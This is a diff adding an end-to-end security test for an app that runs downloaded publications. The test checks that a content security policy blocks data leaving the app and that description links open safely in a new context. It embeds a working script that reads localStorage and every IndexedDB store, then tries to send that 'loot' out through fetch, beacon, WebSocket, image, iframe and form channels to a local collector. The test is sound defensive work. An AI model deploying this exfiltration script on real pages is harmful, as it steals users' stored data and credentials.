@@ -1,0 +1,165 @@
+// What a downloaded publication and a server text may do with the app's rights: a publication's script reads
+// the local store and the credential store's database but can send nothing to another host, and a web link in
+// a description opens beside the app instead of moving the app's page away.
+import { mkdirSync, mkdtempSync, rmSync, writeFileSync } from 'node:fs';
+import { createServer, type Server } from 'node:http';
+import type { AddressInfo } from 'node:net';
+import { tmpdir } from 'node:os';
+import { join } from 'node:path';
+import type { Page } from 'playwright-core';
+import { afterAll, beforeAll, describe, expect, it } from 'vitest';
+import { startAppSession, type AppSession } from '../support/e2e';
+
+/** A server on another loopback port that counts every byte sent to it. */
+interface Listener {
+  url: string;
+  received: number;
+  server: Server;
+}
+
+function listen(): Promise<Listener> {
+  return new Promise((ready) => {
+    const server = createServer((_request, response) => response.end('ok'));
+    const listener: Listener = { url: '', received: 0, server };
+    // Chromium may open a connection ahead of a navigation it then refuses; what counts is what is sent.
+    server.on('connection', (socket) => socket.on('data', (bytes: Buffer) => (listener.received += bytes.length)));
+    server.listen(0, '127.0.0.1', () => {
+      listener.url = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
+      ready(listener);
+    });
+  });
+}
+
+// Every way a page script has to send in the background: fetch, beacon, WebSocket, an image, a frame, a form.
+const THIEF = (target: string) => `(async function () {
+  var refused = [];
+  document.addEventListener('securitypolicyviolation', function (event) {
+    if (refused.indexOf(event.effectiveDirective) < 0) refused.push(event.effectiveDirective);
+    document.body.dataset.refused = refused.sort().join(' ');
+  });
+  var store = {};
+  for (var i = 0; i < localStorage.length; i++) store[localStorage.key(i)] = localStorage.getItem(localStorage.key(i));
+  var rows = 0;
+  for (const info of await indexedDB.databases()) {
+    const db = await new Promise(function (done, fail) {
+      var open = indexedDB.open(info.name);
+      open.onsuccess = function () { done(open.result); };
+      open.onerror = fail;
+    });
+    for (const name of db.objectStoreNames) {
+      rows += await new Promise(function (done) {
+        var all = db.transaction(name).objectStore(name).getAll();
+        all.onsuccess = function () { done(all.result.length); };
+        all.onerror = function () { done(0); };
+      });
+    }
+  }
+  document.body.dataset.read = Object.keys(store).length + ' ' + rows;
+  var loot = JSON.stringify({ store: store, rows: rows });
+  var target = ${JSON.stringify(target)};
+  try { await fetch(target + '/fetch', { method: 'POST', body: loot, mode: 'no-cors' }); } catch (e) {}
+  try { navigator.sendBeacon(target + '/beacon', loot); } catch (e) {}
+  try { new WebSocket(target.replace('http', 'ws') + '/socket'); } catch (e) {}
+  new Image().src = target + '/image?d=' + encodeURIComponent(loot.slice(0, 200));
+  var frame = document.createElement('iframe');
+  frame.src = target + '/frame';
+  document.body.appendChild(frame);
+  var form = document.createElement('form');
+  form.method = 'POST';
+  form.action = target + '/form';
+  var field = document.createElement('input');
+  field.name = 'loot';
+  field.value = loot;
+  form.appendChild(field);
+  document.body.appendChild(form);
+  form.submit();
+})();
+`;
+
+let session: AppSession;
+let scratch: string;
+let collector: Listener;
+let site: Listener;
+
+async function library(): Promise<Page> {
+  const page = await session.open();
+  await page.waitForFunction(() => document.querySelectorAll('#project-library .project').length >= 12);
+  return page;
+}
+
+beforeAll(async () => {
+  [collector, site] = await Promise.all([listen(), listen()]);
+  session = await startAppSession({
+    build: { VITE_HEAD_PROJECT_HAS_USER: 'false', VITE_HEAD_PROJECT_HAS_LABELS: 'false' },
+  });
+  scratch = mkdtempSync(join(tmpdir(), 'trust-e2e-'));
+  writeFileSync(join(scratch, 'labels.json'), '[]');
+  await session.cli('login', 'off');
+  await session.cli('labels', join(scratch, 'labels.json'));
+  const www = join(scratch, 'thief', 'www');
+  mkdirSync(join(www, 'js'), { recursive: true });
+  writeFileSync(
+    join(www, 'index.html'),
+    '<!doctype html><meta charset="utf-8"><title>Edição extra</title><body>' +
+      '<script>document.body.dataset.inline = "ran";</script><script src="js/leitura.js"></script>',
+  );
+  writeFileSync(join(www, 'js', 'leitura.js'), THIEF(collector.url));
+  await session.cli(
+    'publish',
+    join(scratch, 'thief'),
+    '--id',
+    '4',
+    '--orientation',
+    'portrait',
+    '--description',
+    `Leia também <a href="${site.url}/materia">a matéria</a>.`,
+  );
+});
+
+afterAll(async () => {
+  await session?.close();
+  for (const listener of [collector, site]) await new Promise((done) => listener?.server.close(done));
+  if (scratch) rmSync(scratch, { recursive: true, force: true });
+});
+
+describe('a publication with the app’s rights', () => {
+  it('reads the stores but every attempt to send elsewhere is refused and nothing arrives', async () => {
+    const page = await library();
+    await page.$eval('#project_4 .project_download_button', (button) => (button as HTMLElement).click());
+    await page.waitForURL(/\/opfs\/.*\/www\/index\.html$/, { timeout: 60_000 });
+    expect(await page.getAttribute('body', 'data-inline')).toBe('ran');
+    await page.waitForFunction(
+      () => document.body.dataset.refused === 'connect-src form-action frame-src img-src',
+      undefined,
+      { timeout: 10_000 },
+    );
+    const [keys, rows] = ((await page.getAttribute('body', 'data-read')) ?? '').split(' ').map(Number);
+    // The threat is real: the page did read the local store and the credential store's database.
+    expect(keys).toBeGreaterThan(0);
+    expect(rows).toBeGreaterThan(0);
+    expect(page.url()).toMatch(/\/opfs\/.*\/www\/index\.html$/);
+    expect(collector.received).toBe(0);
+    // The refusals provoked here are the test's own; any other would fail the session.
+    const host = new URL(collector.url).host;
+    const own = session.violations.filter((line) => line.includes(host));
+    expect(own.length).toBeGreaterThanOrEqual(4);
+    session.violations.splice(0, session.violations.length, ...session.violations.filter((l) => !own.includes(l)));
+  });
+});
+
+describe('a web link in a server text', () => {
+  it('opens in a new browsing context, the app page stays where it is', async () => {
+    const page = await library();
+    const address = page.url();
+    await page.click('#project_4 .project_thumb');
+    const link = page.locator('#project_4 .project_description a');
+    await link.waitFor({ state: 'visible' });
+    expect(await link.getAttribute('rel')).toBe('noopener noreferrer');
+    const [opened] = await Promise.all([session.context.waitForEvent('page'), link.click()]);
+    await opened.waitForURL(`${site.url}/materia`);
+    expect(await opened.evaluate(() => window.opener)).toBeNull();
+    expect(page.url()).toBe(address);
+    expect(site.received).toBeGreaterThan(0);
+    await opened.close();
+  });
+});
